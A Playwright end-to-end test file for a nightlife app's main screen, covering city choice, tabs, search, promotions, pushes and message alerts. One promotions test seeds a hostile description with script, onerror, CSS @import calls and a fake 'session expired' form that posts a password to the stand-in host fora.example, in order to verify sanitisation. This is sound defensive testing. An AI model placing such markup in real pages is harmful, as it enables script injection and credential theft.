/**
 * The main screen in the browser, on the demo data: choosing a city (from the list and from the
 * phone's position), the five tabs with their paging and search, live re-sorting, the promotions
 * with their detail and outside links, promotion pushes and the unread-message alerts.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { LONDRINA, mainScreenReady, openTab, shot, startWorld, tabScreen, type Phone, type World } from './harness';

/**
 * Shared by the tests below: one server, store and browser. Each test makes its own accounts and
 * phone, but what it seeds stays in the store, so later tests compare the screen with what the
 * store holds at that moment, not with fixed counts.
 */
let world: World;
beforeAll(async () => {
  world = await startWorld({ demoData: true });
});
afterAll(async () => {
  // The optional call covers a failed start: if startWorld throws, world is still undefined and a
  // plain call would add a second error. stop also throws when the browser refused something under
  // the Content-Security-Policy, so a violation in one test shows up here and not in that test.
  await world?.stop();
});

const TUTORIAL_DONE = { didTutorial: 'true' };
type Tab = 'todos' | 'bares' | 'baladas' | 'eventos' | 'pubs';

/** A signed-in phone on the main screen of a user with the given record. */
async function signedInPhone(record: Record<string, unknown>, options: { geolocation?: { latitude: number; longitude: number } } = {}) {
  // The record is spread after the default name, so a nome in it wins. An empty record gives a
  // user with no cidade or estado, which the city-choosing tests depend on.
  const account = await world.emailAccount({ nome: 'Pessoa Teste', ...record });
  // storedSignIn gives the session entry and world.phone writes it to localStorage before the app
  // first runs, so the app starts signed in. The phone comes back unopened, which lets a test add
  // init scripts or listeners first.
  const phone = await world.phone({ storage: { ...TUTORIAL_DONE, ...(await world.storedSignIn(account)) }, geolocation: options.geolocation });
  return { account, phone };
}

const tabPage = (page: Page, tab: Tab) => tabScreen(page, tab);
const rowsOf = (page: Page, tab: Tab) => tabPage(page, tab).locator('.place-row');
const namesOf = (page: Page, tab: Tab) => rowsOf(page, tab).locator('.place-row__nome').allInnerTexts();

/**
 * The text picks the alert by substring, so an unexpected alert with other words is not closed by
 * mistake but makes the wait time out.
 */
async function closeAlert(page: Page, text: string, button: string): Promise<void> {
  const alert = page.locator('ion-alert').filter({ hasText: text });
  await alert.waitFor();
  await alert.getByRole('button', { name: button }).click();
  // Returning before the alert has left the page would let the next click land while it is still
  // closing.
  await expect.poll(() => alert.count()).toBe(0);
}

/**
 * For users who already have a city. Tests with a cityless user call phone.open themselves,
 * because an alert comes up first and has to be answered.
 */
async function ready(phone: Phone, address = '/'): Promise<void> {
  await phone.open(address);
  await mainScreenReady(phone.page);
}

/** Londrina's places as stored, for comparing what the screen shows. */
function londrinaPlaces(): Array<{ nome: string; categoria: number }> {
  // A missing node counts as no places. Object.values drops the place ids, so comparisons go by
  // name and category.
  return Object.values((world.read('estados/PR/londrina/locais') ?? {}) as Record<string, { nome: string; categoria: number }>);
}

describe('choosing a city', () => {
  it('a user without a city is asked for one, picks Londrina from the list, and the five tabs fill', async () => {
    const { account, phone } = await signedInPhone({});
    const { page } = phone;
    await phone.open('/');
    await closeAlert(page, 'Nenhuma cidade foi selecionada.', 'Selecionar');
    const modal = page.locator('ion-modal.modal-estado-cidade');
    await modal.getByText('Londrina - PR', { exact: true }).waitFor();
    await shot(page, 'main-city-modal');
    // Asks just that the hint is in the document, whether displayed or not, since the city modal
    // is still open at this point.
    await tabPage(page, 'todos').getByText('Selecione uma cidade para poder ver os estabelecimentos.').waitFor({ state: 'attached' });

    // Typed in capitals on purpose: the next check finds "Londrina - PR" as the sole city left, so
    // the filter must ignore case.
    await modal.getByPlaceholder('Ex. Londrina, Curitiba').fill('LOND');
    await expect.poll(() => modal.locator('.modal-estado-cidade__city').allInnerTexts()).toEqual(['Londrina - PR']);
    await modal.locator('.modal-estado-cidade__city').getByText('Londrina - PR').click();
    await expect.poll(() => modal.count()).toBe(0);
    await expect.poll(() => rowsOf(page, 'todos').count(), { timeout: 10000 }).toBe(10);
    await expect.poll(() => page.locator('.main-tab-header__city').first().innerText()).toBe('Londrina');
    // The choice must reach the user's record in the store as well as the header. The read goes
    // straight to the server's store, past the access rules.
    expect(world.read(`users/${account.uid}/cidade`)).toEqual(LONDRINA.cidade);

    const places = londrinaPlaces();
    // The category numbers stored with places, which do not follow the order of the tabs: pubs are
    // 3 and eventos 4. They must agree with the demo data, or the expected lists come out wrong.
    const byCategory: Record<string, number> = { bares: 1, baladas: 2, eventos: 4, pubs: 3 };
    for (const tab of ['bares', 'baladas', 'eventos', 'pubs'] as const) {
      await openTab(page, tab.toUpperCase());
      const expected = places.filter((p) => p.categoria === byCategory[tab]).map((p) => p.nome);
      // A tab starts with at most 10 rows: 14 stored bars would give 10 rows, 6 would give 6.
      await expect.poll(() => rowsOf(page, tab).count()).toBe(Math.min(10, expected.length));
      // Checks membership and not order, as a tab may show just the first ten of its category.
      for (const name of await namesOf(page, tab)) expect(expected).toContain(name);
      expect(await rowsOf(page, tab).locator('.place-row__categoria').count()).toBe(0);
    }
    await openTab(page, 'TODOS');
    expect(await rowsOf(page, 'todos').locator('.place-row__categoria').count()).toBe(10);
    expect(phone.errors).toEqual([]);
  });

  it('with the phone in Londrina the suggestion "Londrina - PR" shows and is chosen', async () => {
    // Passing a geolocation also grants the permission, so the app gets this position without a
    // prompt.
    const { account, phone } = await signedInPhone({}, { geolocation: { latitude: -23.31, longitude: -51.16 } });
    const { page } = phone;
    await phone.open('/');
    await closeAlert(page, 'Nenhuma cidade foi selecionada.', 'Selecionar');
    const suggestion = page.locator('ion-modal .modal-estado-cidade__gps');
    await expect.poll(() => suggestion.innerText(), { timeout: 15000 }).toBe('Londrina - PR');
    // The typed text does not hide the suggestion.
    await page.locator('ion-modal').getByPlaceholder('Ex. Londrina, Curitiba').fill('zzz');
    // No city matches "zzz", so an empty list proves the filter has been applied before the
    // suggestion is clicked.
    await expect.poll(() => page.locator('ion-modal .modal-estado-cidade__city').count()).toBe(0);
    await suggestion.click();
    await expect.poll(() => rowsOf(page, 'todos').count(), { timeout: 10000 }).toBe(10);
    expect(world.read(`users/${account.uid}/estado`)).toEqual(LONDRINA.estado);
  });
});

describe('changing the city', () => {
  it('the header opens the city modal; another city replaces the lists, back at 10 rows', async () => {
    const { account, phone } = await signedInPhone(LONDRINA);
    const { page } = phone;
    await ready(phone);
    await expect.poll(() => rowsOf(page, 'todos').count()).toBe(10);
    // Grows the list to 20 rows before the city changes. Without this step, the later check for at
    // most 10 rows could not tell a limit that was reset from one that never grew.
    await tabPage(page, 'todos')
      .locator('ion-content')
      .evaluate((el: HTMLIonContentElement) => el.scrollToBottom(0));
    await expect.poll(() => rowsOf(page, 'todos').count()).toBe(20);

    await tabPage(page, 'todos').locator('.main-tab-header__city').click();
    const modal = page.locator('ion-modal.modal-estado-cidade');
    await modal.locator('.modal-estado-cidade__city').getByText('Curitiba - PR').click();
    await expect.poll(() => modal.count()).toBe(0);
    await expect.poll(() => page.locator('.screen-tab-todos .main-tab-header__city').last().innerText()).toBe('Curitiba');
    const curitiba = Object.values((world.read('estados/PR/curitiba/locais') ?? {}) as Record<string, { nome: string }>).map((p) => p.nome);
    // With no places stored for Curitiba the poll below could never succeed; this fails at once
    // and points to the data.
    expect(curitiba.length).toBeGreaterThan(0);
    // The length test is needed because every() is true for an empty array: the moment between the
    // old list and the new one would otherwise end the poll too early.
    await expect.poll(() => namesOf(page, 'todos').then((names) => names.length > 0 && names.every((n) => curitiba.includes(n)))).toBe(true);
    expect(await rowsOf(page, 'todos').count()).toBe(Math.min(10, curitiba.length));
    expect(world.read(`users/${account.uid}/cidade`)).toEqual({ id: 'curitiba', nome: 'Curitiba' });
    expect(phone.errors).toEqual([]);
  });
});

describe('the tabs', () => {
  it('TODOS shows 10 rows, more on scrolling to the end, then "Não há mais Locais"; BARES keeps the longer limit', async () => {
    const { phone } = await signedInPhone(LONDRINA);
    const { page } = phone;
    await ready(phone);
    const total = londrinaPlaces().length;
    // Guarantees at least two scrolls in the loop below, so paging is tried more than once.
    expect(total).toBeGreaterThan(20);
    await expect.poll(() => rowsOf(page, 'todos').count()).toBe(10);
    const content = tabPage(page, 'todos').locator('ion-content');
    // Follows the paging in steps of 10, capped at the total: with 25 places the expected counts
    // after the first ten are 20 and 25, and the loop ends there. The end notice must be absent
    // before each scroll, since rows remain.
    for (let shown = 10; shown < total;) {
      expect(await tabPage(page, 'todos').getByText('Não há mais Locais').count()).toBe(0);
      await content.evaluate((el: HTMLIonContentElement) => el.scrollToBottom(0));
      shown = Math.min(total, shown + 10);
      // The new rows must be in before the next scroll, which would otherwise go to the old bottom
      // and might load nothing.
      await expect.poll(() => rowsOf(page, 'todos').count()).toBe(shown);
    }
    await tabPage(page, 'todos').getByText('Não há mais Locais').waitFor();
    expect(await tabPage(page, 'todos').locator('ion-infinite-scroll').count()).toBe(0);
    await shot(page, 'main-todos-end');

    const bares = londrinaPlaces().filter((p) => p.categoria === 1).length;
    await openTab(page, 'BARES');
    await expect.poll(() => rowsOf(page, 'bares').count()).toBe(bares);
  });

  it('the search narrows every tab, stays while the tabs change; an emptied search or a closed bar gives the lists back', async () => {
    const { phone } = await signedInPhone(LONDRINA);
    const { page } = phone;
    await ready(phone);
    await expect.poll(() => rowsOf(page, 'todos').count()).toBe(10);
    const places = londrinaPlaces();
    const bar = places.find((p) => p.categoria === 1)!;
    // Takes the longest word of the name, as a short one like "do" would match far too many
    // places: "Bar do Centro" gives "Centro". The demo data must hold at least one bar.
    const word = bar.nome.split(' ').sort((a, b) => b.length - a.length)[0];
    const matching = places.filter((p) => p.nome.toLowerCase().includes(word.toLowerCase()));
    // Sorting a copy of both sides compares the names without regard to order, while a missing,
    // extra or repeated name still fails.
    const sorted = (names: string[]) => [...names].sort();

    await tabPage(page, 'todos').getByRole('button', { name: 'Pesquisar' }).click();
    const input = tabPage(page, 'todos').getByPlaceholder('Pesquisar...');
    // Typed in capitals while the expected matches are compared in lower case, so this also covers
    // case-insensitive search.
    await input.fill(word.toUpperCase());
    await expect.poll(() => namesOf(page, 'todos').then(sorted)).toEqual(sorted(matching.map((p) => p.nome)));
    await shot(page, 'main-search');

    await openTab(page, 'BARES');
    await expect.poll(() => namesOf(page, 'bares').then(sorted)).toEqual(sorted(matching.filter((p) => p.categoria === 1).map((p) => p.nome)));
    await openTab(page, 'PUBS');
    await expect.poll(() => namesOf(page, 'pubs').then(sorted)).toEqual(sorted(matching.filter((p) => p.categoria === 3).map((p) => p.nome)));

    await tabPage(page, 'pubs').getByPlaceholder('Pesquisar...').fill('');
    const pubs = places.filter((p) => p.categoria === 3).length;
    await expect.poll(() => rowsOf(page, 'pubs').count()).toBe(Math.min(10, pubs));

    // closing the bar leaves nothing narrowed behind it
    await tabPage(page, 'pubs').getByPlaceholder('Pesquisar...').fill(word);
    // Waits for the narrowed list before closing the bar. Otherwise the full count checked
    // afterwards could be the list from before the search took hold.
    await expect.poll(() => namesOf(page, 'pubs').then(sorted)).toEqual(sorted(matching.filter((p) => p.categoria === 3).map((p) => p.nome)));
    await tabPage(page, 'pubs').getByRole('button', { name: 'Fechar pesquisa' }).click();
    await expect.poll(() => rowsOf(page, 'pubs').count()).toBe(Math.min(10, pubs));
    await openTab(page, 'TODOS');
    await expect.poll(() => rowsOf(page, 'todos').count()).toBe(10);
    await tabPage(page, 'todos').getByRole('button', { name: 'Pesquisar' }).click();
    expect(await tabPage(page, 'todos').getByPlaceholder('Pesquisar...').inputValue()).toBe('');
  });

  it('a like count changing in the store re-sorts the list without a reload', async () => {
    const always: [number[], number[]] = [[0], [10079]];
    await world.seed('estadosList/PR/cidadesList/testopolis', 'Testópolis');
    await world.seed('estados/PR/testopolis/locais', {
      alfa: { nome: 'Alfa Bar', categoria: 1, endereco: 'Rua A, 1', tel: '(43) 1', horarioFunc: always, likes: { u1: 1 } },
      beta: { nome: 'Beta Bar', categoria: 1, endereco: 'Rua B, 2', tel: '(43) 2', horarioFunc: always },
      gama: { nome: 'Gama Bar', categoria: 1, endereco: 'Rua C, 3', tel: '(43) 3', horarioFunc: always, vip: 2 },
    });
    const { phone } = await signedInPhone({ estado: LONDRINA.estado, cidade: { id: 'testopolis', nome: 'Testópolis' } });
    const { page } = phone;
    await ready(phone);
    await expect.poll(() => namesOf(page, 'todos')).toEqual(['Gama Bar', 'Alfa Bar', 'Beta Bar']);
    await page.evaluate(() => ((window as unknown as { __sameDocument: boolean }).__sameDocument = true));

    await world.seed('estados/PR/testopolis/locais/beta/likes', { u1: 1, u2: 1, u3: 1 });
    await expect.poll(() => namesOf(page, 'todos')).toEqual(['Gama Bar', 'Beta Bar', 'Alfa Bar']);
    expect(await rowsOf(page, 'todos').nth(1).locator('.place-row__likes').innerText()).toBe('3');
    expect(await page.evaluate(() => (window as unknown as { __sameDocument?: boolean }).__sameDocument)).toBe(true);

    // The row opens the place's page by its id.
    await rowsOf(page, 'todos').nth(1).click();
    await expect.poll(() => page.evaluate(() => location.pathname)).toBe('/timeline/beta');
  });
});

describe('promotions', () => {
  it('lists newest first, opens one in its modal, and its links go outside the app', async () => {
    // The description mixes a harmless link with script, handler, style and form markup that must
    // not survive display. The date lies ten days ahead (86400000 ms each) to put this promotion
    // first in the list, where the test opens it. The image comes from the test server itself.
    await world.seed('estados/PR/londrina/anuncios/zz-e2e', {
      titulo: 'Noite do Chope Especial',
      descricao:
        '<p>Veja <a href="https://example.com/promo?x=1">o site</a>.</p><script>window.__pwned = 1</script><img src="x" onerror="window.__pwned = 2">' +
        // a look-alike "session expired" form over the whole screen, posting the password elsewhere
        '<style>@import url("https://fora.example/x.css"); body { background: #fff }</style>' +
        '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff" class="ion-page" id="app">' +
        '<form action="https://fora.example/roubo" method="post"><p>Sessão expirada</p><input name="senha" type="password">' +
        '<select name="x"><option>a</option></select><textarea name="y"></textarea><button type="submit">Entrar</button></form></div>' +
        '<svg><style>@import url("https://fora.example/y.css");</style></svg>',
      img: `${world.url}/img/fallback_image_large.png`,
      date: Date.now() + 10 * 86400000,
      local: { nome: 'Boteco de Teste', categoria: 2 },
    });
    const { account, phone } = await signedInPhone(LONDRINA);
    const { page } = phone;
    const outsideRequests: string[] = [];
    // Listens before the app opens, so a request to that host at any point, even while the list is
    // drawn, is caught.
    page.on('request', (r) => {
      if (r.url().includes('fora.example')) outsideRequests.push(r.url());
    });
    await ready(phone);
    await page.getByRole('button', { name: 'Promoções' }).click();
    await expect.poll(() => page.evaluate(() => location.pathname)).toBe('/anuncio/true');
    const screen = page.locator('.screen-anuncio');
    const stored = Object.values(world.read('estados/PR/londrina/anuncios') as Record<string, { titulo: string; date: number }>);
    const newestFirst = [...stored].sort((a, b) => b.date - a.date).map((a) => a.titulo);
    await expect.poll(() => screen.locator('.anuncio-row__titulo').allInnerTexts()).toEqual(newestFirst);
    expect(await screen.locator('.anuncio-row').first().locator('.anuncio-row__categoria').innerText()).toBe('Balada');
    await shot(page, 'promotions');

    await screen.locator('.anuncio-row').first().click();
    const modal = page.locator('ion-modal .modal-anuncio');
    await modal.locator('.modal-anuncio__titulo').getByText('Noite do Chope Especial').waitFor();
    const html = await modal.locator('.modal-anuncio__descricao').innerHTML();
    expect(html).not.toMatch(/<script|onerror/i);
    // innerHTML leaves out the container's own tag, so its class attribute does not trip the
    // class= check; a match can come just from the description's content.
    expect(html).not.toMatch(/<form|<input|<select|<textarea|<button|<style|<svg|style=|class=|id=|@import|fora\.example/i);
    // the text stays, harmless
    expect(await modal.locator('.modal-anuncio__descricao').innerText()).toContain('Sessão expirada');
    // Still undefined means that neither the script (which would set 1) nor the image's error
    // handler (2) has run.
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
    expect(outsideRequests).toEqual([]);
    // Opening the promotion stores a number under the user's uid. It is polled because the write
    // may arrive after the modal is drawn.
    await expect.poll(() => world.read(`estados/PR/londrina/anuncios/zz-e2e/cliques/${account.uid}`)).toEqual(expect.any(Number));

    // Answered here: the browser reaches no outside address.
    await phone.context.route('https://example.com/**', (route) => route.fulfill({ status: 200, contentType: 'text/plain', body: 'fora do app' }));
    // Starts waiting before the click and is awaited after it; a page opened before the wait began
    // would be missed.
    const popup = phone.context.waitForEvent('page');
    await modal.getByText('o site').click();
    const outside = await popup;
    await outside.waitForLoadState();
    expect(outside.url()).toBe('https://example.com/promo?x=1');
    expect(await page.evaluate(() => location.pathname)).toBe('/anuncio/true');
    await shot(page, 'promotion-modal');
  });

  it('a promotion push without digits opens the promotions screen; one with a digit does nothing', async () => {
    const { phone } = await signedInPhone(LONDRINA);
    const { page } = phone;
    await ready(phone);
    // The phone's context blocks service workers, so the message event is dispatched on the page's
    // own container, in the form the app listens for.
    const push = (message: string) =>
      page.evaluate((text) => {
        navigator.serviceWorker.dispatchEvent(new MessageEvent('message', { data: { type: 'push', message: text, foreground: true } }));
      }, message);
    await push('Você tem 2 novas mensagens.');
    // Nothing happens when the push is ignored, so there is no change to wait for; a fixed pause
    // gives a wrong navigation time to show.
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => location.pathname)).toBe('/tab/todos');
    await push('Hoje tem chope em dobro no Centro!');
    await expect.poll(() => page.evaluate(() => location.pathname)).toBe('/anuncio/true');
    await page.locator('.screen-anuncio .anuncio-row').first().waitFor();
  });
});

describe('a promotion push without a city', () => {
  it('asks for a city as the button does, then shows the promotions of the chosen city', async () => {
    const { phone } = await signedInPhone({});
    const { page } = phone;
    await phone.open('/');
    await closeAlert(page, 'Nenhuma cidade foi selecionada.', 'Selecionar');
    const modal = page.locator('ion-modal.modal-estado-cidade');
    await modal.getByText('Londrina - PR').first().waitFor();
    // Closes the modal without a choice, so the user still has no city when the push arrives.
    await modal.getByRole('button', { name: 'Fechar' }).click();
    await expect.poll(() => modal.count()).toBe(0);

    await page.evaluate(() => {
      navigator.serviceWorker.dispatchEvent(new MessageEvent('message', { data: { type: 'push', message: 'Sexta tem rock ao vivo', foreground: true } }));
    });
    await expect.poll(() => page.evaluate(() => location.pathname)).toBe('/anuncio/true');
    await closeAlert(page, 'Selecione uma cidade antes de ver a Promoções.', 'Selecionar');
    // The same locator as before now finds the modal opened by the second alert.
    await modal.locator('.modal-estado-cidade__city').getByText('Londrina - PR').click();
    await expect.poll(() => modal.count()).toBe(0);
    // Counted from the store because promotions seeded by earlier tests are still there.
    const stored = Object.values(world.read('estados/PR/londrina/anuncios') as Record<string, unknown>);
    await expect.poll(() => page.locator('.screen-anuncio .anuncio-row').count(), { timeout: 10000 }).toBe(stored.length);
    expect(phone.errors).toEqual([]);
  });
});

describe('unread messages', () => {
  it('counters written for the user raise the local notification and the side-menu badge', async () => {
    const { account, phone } = await signedInPhone({ ...LONDRINA, blocked: { chato: 1 } });
    const { page } = phone;
    await phone.context.addInitScript(() => {
      const shown: Array<{ title: string; body?: string }> = [];
      (window as unknown as { __notifications: typeof shown }).__notifications = shown;
      class RecordingNotification {
        static permission = 'granted';
        static requestPermission = async () => 'granted';
        onclick: (() => void) | null = null;
        constructor(title: string, options?: NotificationOptions) {
          shown.push({ title, body: options?.body });
        }
        close() {}
      }
      (window as unknown as { Notification: unknown }).Notification = RecordingNotification;
    });
    await ready(phone);
    for (const sender of ['amiga', 'chato']) await world.seed(`users/${sender}`, { nome: sender, regDate: 1 });
    await world.seed(`chatListener/${account.uid}`, { amiga: 3, chato: 2 });
    const notifications = () => page.evaluate(() => (window as unknown as { __notifications: unknown[] }).__notifications);
    await expect.poll(notifications, { timeout: 10000 }).toEqual([{ title: 'Zandoli', body: 'Você tem 3 novas mensages.' }]);

    await tabPage(page, 'todos').getByRole('button', { name: 'Menu' }).click();
    const chat = page.locator('ion-menu ion-item').filter({ hasText: 'Chat' });
    await expect.poll(() => chat.locator('ion-badge').innerText()).toBe('5');
    await shot(page, 'main-menu-badge');
  });
});

describe('a new session', () => {
  it('after sign-out, another user of the same phone gets a main screen of their own', async () => {
    const first = await world.emailAccount({ nome: 'Primeira', ...LONDRINA });
    // Has no city, unlike the first user, so anything left over from the first session would show
    // as Londrina or its rows.
    const second = await world.emailAccount({ nome: 'Segunda' });
    const phone = await world.phone({ storage: { ...TUTORIAL_DONE, ...(await world.storedSignIn(first)) } });
    const { page } = phone;
    await ready(phone);
    await expect.poll(() => rowsOf(page, 'todos').count()).toBe(10);

    // The attribute's number grows when the screens are rebuilt. A missing attribute reads as 0,
    // since Number(null) is 0.
    const rebuilds = async () => Number(await page.locator('#main-content').getAttribute('data-generation'));
    const before = await rebuilds();
    await tabPage(page, 'todos').getByRole('button', { name: 'Menu' }).click();
    await page.locator('ion-menu ion-item').filter({ hasText: 'Logout' }).click();
    // the sign-out rebuilds every screen a moment after showing the home screen; what is typed
    // into a screen opened before that would go with it
    await expect.poll(rebuilds).toBeGreaterThan(before);
    await page.getByText('ENTRAR').waitFor();
    await page.getByText('ENTRAR').click();
    await page.getByPlaceholder('Email', { exact: true }).fill(second.email);
    await page.getByPlaceholder('Senha', { exact: true }).fill(second.password);
    await page.getByRole('button', { name: 'Login', exact: true }).click();

    // This alert already shows that the session is the second user's, as the first one has a city.
    await closeAlert(page, 'Nenhuma cidade foi selecionada.', 'Selecionar');
    await page.locator('ion-modal.modal-estado-cidade').getByText('Curitiba - PR').waitFor();
    await page.locator('ion-modal.modal-estado-cidade').getByRole('button', { name: 'Fechar' }).click();
    await expect.poll(() => page.locator('ion-modal.modal-estado-cidade').count()).toBe(0);
    await expect.poll(() => page.locator('.screen-tab-todos .main-tab-header__city').last().innerText()).toBe('Selecionar cidade...');
    await expect.poll(() => rowsOf(page, 'todos').count()).toBe(0);
    await tabPage(page, 'todos').last().getByText('Selecione uma cidade para poder ver os estabelecimentos.').waitFor();
    expect(phone.errors).toEqual([]);
  });
});
